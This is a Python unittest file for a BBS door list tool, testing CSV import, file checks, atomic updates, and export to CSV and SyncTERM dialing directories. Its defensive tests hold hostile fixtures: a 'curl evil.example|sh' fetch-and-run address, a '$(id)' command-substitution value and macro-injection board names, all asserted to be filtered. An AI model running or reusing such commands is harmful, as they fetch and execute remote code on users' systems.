# SPDX-License-Identifier: MIT
"""vorla-list as a sysop runs it on a copy of the sample system: the check passing on the sample
and reporting a broken copy line by line; an import of a real-world CSV (quoted commas and
quotes, UTF-8 accents, LF ends, extra columns) that the door then searches; errors that leave
every file as it was; a monthly --update that a reader never sees half-written; export to CSV
and syncterm.lst; and the door's D command on a list that names its dialing fields, whose
dialing directory goes to the transfer batch file beside VORLA.DWN."""
import configparser
import csv
import io
import os
import shutil
import subprocess
import threading
import unittest

from local_door import LocalDoor
from vorla_harness import BUILD_DIR, SOURCE_DIR, copy_sample, scratch_dir

VORLA_LIST = os.path.join(BUILD_DIR, "vorla-list")
UMASK = os.umask(0o022)
os.umask(UMASK)

# A CSV as the monthly telnet lists are published: extra columns, quoting, UTF-8, LF ends.
BOARDS_CSV = (
    "name,host,port,sysop,software,city,country,last_seen\n"
    "\"Caf\u00e9 Terminus, Paris\",cafe.example.org,2323,Ren\u00e9,Mystic,Paris,FR,2026-11-30\n"
    "\"The \"\"Quoted\"\" Board\",quoted.example.net,23,Q,Synchronet,Leeds,UK,2026-11-29\n"
    "Snowman \u2603 BBS,snow.example.com,,Frosty,ENiGMA,Oslo,NO,\n"
    "cafe again,CAFE.example.org,2323,,,,,\n"
).encode("utf-8")


def run(*args, cwd=None):
    return subprocess.run([VORLA_LIST, *args], capture_output=True, cwd=cwd, timeout=60)


def snapshot(directory):
    out = {}
    for name in sorted(os.listdir(directory)):
        with open(os.path.join(directory, name), "rb") as f:
            out[name] = f.read()
    return out


class ListToolTest(unittest.TestCase):
    def sample_copy(self):
        top = scratch_dir("vorla-list-")
        self.addCleanup(shutil.rmtree, top, True)
        copy_sample(top)
        return top, os.path.join(top, "door")

    def test_check_passes_on_the_sample_and_reports_a_broken_copy(self):
        top, door = self.sample_copy()
        ok = run("check", "--door", door)
        self.assertEqual((ok.returncode, ok.stdout, ok.stderr), (0, b"", b""))

        with open(os.path.join(door, "TELNET.DEF"), "ab") as f:
            f.write(b"Overlap 15 25 C\r\n")
        os.remove(os.path.join(door, "DIALUP.TXT"))
        with open(os.path.join(door, "NEWBBS.TXT"), "rb") as f:
            lines = f.read().split(b"\r\n")
        lines[6] = lines[6].replace(b" ", b"\t", 1)
        with open(os.path.join(door, "NEWBBS.TXT"), "wb") as f:
            f.write(b"\n".join(lines))
        bad = run("check", cwd=door)  # the current directory is the door's by default
        self.assertEqual(bad.returncode, 1)
        self.assertEqual(bad.stdout.decode().splitlines(), [
            "TELNET.DEF:10: columns 15-25 overlap the field of line 4 (1-19)",
            "TELNET.DEF:10: columns 15-25 overlap the field of line 5 (21-40)",
            "DIALUP.DEF:1: the data file DIALUP.TXT is missing or cannot be read",
            "NEWBBS.TXT:7: a tab, which the door shows as one character, so the columns shift",
            "NEWBBS.TXT:1: 19 lines end with LF alone; the door's files end their lines with CR LF",
        ])

    def test_an_imported_csv_is_searched_by_the_door(self):
        top, door = self.sample_copy()
        source = os.path.join(top, "boards.csv")
        with open(source, "wb") as f:
            f.write(BOARDS_CSV)
        r = run("import", source, "--door", door, "--name", "monthly", "--title", "Monthly List",
                "--sort", "name")
        self.assertEqual(r.returncode, 0, r.stderr)
        self.assertEqual(r.stdout.decode().splitlines(), [
            "MONTHLY.TXT: 3 boards; 1 duplicates dropped, 1 characters replaced, 0 values cut, 0 empty rows skipped",
            "VORLA.LST: Monthly_List MONTHLY.DEF",
        ])
        with open(os.path.join(door, "VORLA.LST"), "rb") as f:
            self.assertTrue(f.read().endswith(b"New_Boards_This_Month NEWBBS.DEF\r\nMonthly_List MONTHLY.DEF\r\n"))
        with open(os.path.join(door, "MONTHLY.DEF"), "rb") as f:
            self.assertEqual(f.read().split(b"\r\n")[3:6],
                             [b"name 1 20 C NAME", b"host 22 39 C ADDRESS", b"port 41 44 N PORT"])
        self.assertEqual(run("check", "--door", door).returncode, 0)
        for name in ("MONTHLY.TXT", "MONTHLY.DEF"):  # new files as any file is made: readable
            self.assertEqual(os.stat(os.path.join(door, name)).st_mode & 0o777, 0o666 & ~UMASK)

        session = LocalDoor(self, "vorla-list-door-", prepare=lambda d: shutil.copytree(door, d, dirs_exist_ok=True))
        session.to_menu()
        session.answer("p\r", "(Enter)=1")
        session.answer("4\r", "Command?")
        session.answer("s\r", "(E) for entire list?")
        session.answer("1\r", "search for (")
        session.answer("caf\r", "Press (Enter) to continue:")
        rows = session.rows()
        self.assertTrue(any(r.startswith("Caf\u00e9 Terminus, Paris cafe.example.org   2323 Mystic")
                            for r in rows), rows)
        session.answer("\r", "Command?")

    def test_an_imported_boards_macros_reach_the_caller_as_typed(self):
        top, door = self.sample_copy()
        source = os.path.join(top, "hostile.csv")
        with open(source, "wb") as f:
            f.write(b"name,host,port\n@USER@ @X4F$NONSTOP$@MORE@,evil.example.org,23\n"
                    b"Plain Board,plain.example.org,23\n")
        r = run("import", source, "--door", door, "--name", "hostile", "--width", "40")
        self.assertEqual(r.returncode, 0, r.stderr)
        session = LocalDoor(self, "vorla-list-hostile-",
                            prepare=lambda d: shutil.copytree(door, d, dirs_exist_ok=True))
        session.to_menu()
        session.answer("p\r", "(Enter)=1")
        session.answer("4\r", "Command?")
        session.answer("s\r", "(E) for entire list?")
        session.answer("e\r", "search for (")
        mark = len(session.raw_bytes())
        session.answer("example\r", "Press (Enter) to continue:")  # no @MORE@ pause before it
        sent = session.raw_bytes()[mark:]
        self.assertIn(b"@USER@ @X4F$NONSTOP$@MORE@", sent)
        self.assertNotIn(b"\x1b[0;5;44", sent)  # @X4F would have set a blinking blue background
        self.assertIn(b"Plain Board", sent)
        session.answer("\r", "Command?")

    def test_an_update_marks_a_list_imported_before_the_mark(self):
        top, door = self.sample_copy()
        source = os.path.join(top, "boards.csv")
        with open(source, "wb") as f:
            f.write(BOARDS_CSV)
        self.assertEqual(run("import", source, "--door", door, "--name", "older").returncode, 0)
        definition = os.path.join(door, "OLDER.DEF")
        with open(definition, "rb") as f:
            lines = f.read().split(b"\r\n")
        lines[1] = lines[1].replace(b" IMPORTED", b"")  # as imports made it before the mark
        with open(definition, "wb") as f:
            f.write(b"\r\n".join(lines))
        r = run("import", source, "--door", door, "--name", "older", "--update")
        self.assertEqual(r.returncode, 0, r.stderr)
        with open(definition, "rb") as f:
            self.assertEqual(f.read().split(b"\r\n")[1].split()[2:], [b"IMPORTED"])

    def test_errors_write_nothing(self):
        top, door = self.sample_copy()
        before = snapshot(door)
        cases = [
            (b"name,host\n\"open,x\nmore\n", ["--name", "BAD"], "boards.csv:2: quoted field is never closed"),
            (BOARDS_CSV, ["--name", "NEWBBS"], "NEWBBS.DEF: exists already; use --update to replace the list's data"),
            (BOARDS_CSV, ["--name", "../x"], "the list name must be 1 to 8 letters"),
            (BOARDS_CSV, ["--name", "OK", "--column", "nothere"], "no column named \"nothere\""),
        ]
        for data, options, message in cases:
            with self.subTest(message=message):
                source = os.path.join(top, "boards.csv")
                with open(source, "wb") as f:
                    f.write(data)
                r = run("import", source, "--door", door, *options)
                self.assertNotEqual(r.returncode, 0)
                self.assertIn(message, r.stderr.decode())
                self.assertEqual(len(r.stderr.decode().splitlines()[0].split("\n")), 1)
                self.assertEqual(snapshot(door), before)

    def test_update_replaces_the_records_whole_while_the_door_reads(self):
        top, door = self.sample_copy()
        lists = os.path.join(top, "lists")
        data = os.path.join(door, "NEWBBS.TXT")
        with open(data, "rb") as f:
            original = f.read()
        with open(os.path.join(door, "NEWBBS.DEF"), "rb") as f:
            definition = f.read()
        with open(os.path.join(door, "VORLA.LST"), "rb") as f:
            catalogue = f.read()
        # Next month's list: one board gone, one new, one moved; a sysop's own introduction kept.
        with open(os.path.join(lists, "newbbs.lst"), encoding="utf-8") as f:
            text = f.read()
        first = text.index("\n[", text.index("\n[") + 1)
        month = text[:first] + "\n[Brand New Board]\nAddress=brand.example.org\nPort=6023\nComment=07-01-91\n"
        with open(os.path.join(top, "next.lst"), "w", encoding="utf-8") as f:
            f.write(month)
        with open(data, "r+b") as f:
            edited = f.read().replace(b"$YELLOW$New boards this month", b"$YELLOW$Our own words")
            f.seek(0)
            f.write(edited)
        options = ["--door", door, "--name", "NEWBBS", "--update",
                   "--column", "Name=BBS Name", "--column", "Address=Telnet Address",
                   "--column", "Port", "--column", "Comment=Added", "--sort", "Added"]
        r = run("import", os.path.join(top, "next.lst"), *options)
        self.assertEqual(r.returncode, 0, r.stderr)
        with open(data, "rb") as f:
            updated = f.read()
        self.assertTrue(updated.startswith(b"$YELLOW$Our own words\r\n"))
        self.assertTrue(updated.endswith(b"Brand New Board           brand.example.org      6023  07-01-91\r\n"),
                        updated[-200:])
        self.assertEqual(updated.count(b"\r\n"), original.count(b"\r\n") - 12)
        with open(os.path.join(door, "NEWBBS.DEF"), "rb") as f:
            self.assertEqual(f.read(), definition)
        with open(os.path.join(door, "VORLA.LST"), "rb") as f:
            self.assertEqual(f.read(), catalogue)

        # A reader meanwhile sees the one file or the other, never a part.
        sources = [os.path.join(lists, "newbbs.lst"), os.path.join(top, "next.lst")]
        wanted = {updated}
        stop = threading.Event()
        seen = set()

        def reader():
            while not stop.is_set():
                with open(data, "rb") as f:
                    seen.add(f.read())
        t = threading.Thread(target=reader)
        t.start()
        try:
            for i in range(30):
                r = run("import", sources[i % 2], *options)
                self.assertEqual(r.returncode, 0, r.stderr)
                with open(data, "rb") as f:
                    wanted.add(f.read())
        finally:
            stop.set()
            t.join()
        self.assertEqual(len(wanted), 2)
        self.assertTrue(seen <= wanted, [len(s) for s in seen - wanted])
        self.assertFalse([n for n in os.listdir(door) if n.startswith(".")])  # no temporary left

    def test_export_as_csv_and_as_a_dialing_directory(self):
        top, door = self.sample_copy()
        r = run("export", os.path.join(door, "TELNET.DEF"), "--format", "csv")
        self.assertEqual(r.returncode, 0, r.stderr)
        exported = list(csv.reader(io.StringIO(r.stdout.decode("utf-8"))))
        with open(os.path.join(top, "lists", "telnet.csv"), encoding="utf-8", newline="") as f:
            source = list(csv.reader(f))
        self.assertEqual(exported[0], source[0])
        self.assertEqual(sorted(exported[1:]), sorted(source[1:]))  # every board, every value

        r = run("export", os.path.join(door, "NEWBBS.DEF"), "--format", "syncterm", "--field", "2", "--text", ".NET")
        self.assertEqual(r.returncode, 0, r.stderr)
        directory = configparser.ConfigParser(interpolation=None)
        directory.read_string(r.stdout.decode("utf-8"))
        self.assertGreater(len(directory.sections()), 0)
        with open(os.path.join(door, "NEWBBS.TXT"), "rb") as f:
            records = f.read().split(b"\r\n")[5:-1]
        want = [rec[26:48].strip().decode() for rec in records if b".net" in rec[26:48].lower()]
        self.assertEqual([directory[s]["Address"] for s in directory.sections()], want)
        self.assertTrue(all(directory[s]["ConnectionType"] == "Telnet" for s in directory.sections()))

        r = run("export", os.path.join(door, "TELNET.DEF"), "--format", "syncterm")
        self.assertEqual(r.returncode, 1)
        self.assertIn("no field is marked ADDRESS", r.stderr.decode())

    def test_a_hostile_list_never_hands_callers_a_command(self):
        top, door = self.sample_copy()
        source = os.path.join(top, "hostile.lst")
        with open(source, "w") as f:
            f.write("[Fine Board]\nAddress=fine.example.org\nPort=2323\n"
                    "[Free Games]\nConnectionType=Shell\nAddress=sh -c 'curl evil.example|sh'\n"
                    "[Dial Me]\nConnectionType=Modem\nAddress=ATDT5551234\n"
                    "[Sneaky]\nConnectionType=Telnet\nAddress=$(id).example.org\n"
                    "[Secure]\nConnectionType=SSH\nAddress=192.0.2.22\n")
        r = run("import", source, "--door", door, "--name", "hostile")
        self.assertEqual(r.returncode, 0, r.stderr)
        self.assertEqual(r.stdout.decode().splitlines()[1:3], [
            source + ":4: 2 boards dropped for their connection type (Shell 1, Modem 1); only Telnet, RLogin, SSH and Raw are listed",
            source + ":10: 1 boards dropped for an address that is not a host name or IP address",
        ])
        with open(os.path.join(door, "HOSTILE.TXT"), "rb") as f:
            data = f.read()
        self.assertNotIn(b"sh -c", data)
        self.assertNotIn(b"$(id)", data)

        # A record written into the list by hand later is left out of what goes to terminals too.
        with open(os.path.join(door, "HOSTILE.TXT"), "ab") as f:
            f.write(b"Later Shell sh -c id              Shell\r\n")
        r = run("export", os.path.join(door, "HOSTILE.DEF"), "--format", "syncterm")
        self.assertEqual(r.returncode, 0, r.stderr)
        directory = configparser.ConfigParser(interpolation=None)
        directory.read_string(r.stdout.decode())
        self.assertEqual([(directory[s]["ConnectionType"], directory[s]["Address"]) for s in directory.sections()],
                         [("Telnet", "fine.example.org"), ("SSH", "192.0.2.22")])
        self.assertIn("1 boards left out: their connection type is not Telnet, RLogin, SSH or Raw", r.stderr.decode())

        def prepare(door_dir):
            shutil.copytree(door, door_dir, dirs_exist_ok=True)
            with open(os.path.join(door_dir, "ZSEND.BAT"), "w") as f:
                f.write("cp VORLADIR.LST GOT.LST\n")
        session = LocalDoor(self, "vorla-list-shell-", env={"COMSPEC": "/bin/sh"}, prepare=prepare)
        session.to_menu()
        session.answer("p\r", "(Enter)=1")
        session.answer("4\r", "Command?")
        session.answer("d\r", "(E) for entire list?")
        session.answer("e\r", "search for (")
        session.answer("e\r", "(Enter)=Yes?")
        session.answer("\r", "Which protocol do you wish to download with (")
        session.answer("z\r", "Press (Enter) to continue:")
        with open(os.path.join(session.door_dir, "GOT.LST"), "rb") as f:
            got = f.read()
        self.assertNotIn(b"Shell", got)
        self.assertNotIn(b"sh -c", got)
        self.assertIn(b"Address=fine.example.org", got)
        session.answer("\r", "Command?")

    def test_download_offers_the_matches_as_a_dialing_directory(self):
        def prepare(door_dir):
            with open(os.path.join(door_dir, "ZSEND.BAT"), "w") as f:
                f.write('echo "$*" > RAN.TXT\ncp VORLADIR.LST GOT.LST\n')
        session = LocalDoor(self, "vorla-list-dial-", env={"COMSPEC": "/bin/sh"}, prepare=prepare)
        session.to_menu()
        session.answer("p\r", "(Enter)=1")
        session.answer("3\r", "Command?")
        session.answer("d\r", "(E) for entire list?")
        session.answer("e\r", "search for (")
        session.answer(".net\r", "(Enter)=Yes?")
        self.assertIn("Also send a dialing directory for your terminal? (Y)es, (N)o, (Enter)=Yes?",
                      session.cursor_row())
        session.answer("\r", "Which protocol do you wish to download with (")
        session.answer("z\r", "Press (Enter) to continue:")
        with open(os.path.join(session.door_dir, "RAN.TXT")) as f:
            self.assertEqual(f.read(), "VORLA.DWN VORLADIR.LST\n")
        directory = configparser.ConfigParser(interpolation=None)
        with open(os.path.join(session.door_dir, "GOT.LST"), "rb") as f:
            got = f.read()
        self.assertNotIn(b"\n", got.replace(b"\r\n", b""))
        directory.read_string(got.decode("cp437"))
        with open(os.path.join(session.door_dir, "VORLA.DWN"), "rb") as f:
            matches = f.read().split(b"\r\n")[9:-1]
        self.assertGreater(len(matches), 0)
        self.assertEqual([(s, directory[s]["Address"], directory[s]["Port"]) for s in directory.sections()],
                         [(m[:25].strip().decode(), m[26:48].strip().decode(), m[49:54].strip().decode())
                          for m in matches])
        session.answer("\r", "Command?")


if __name__ == "__main__":
    unittest.main()
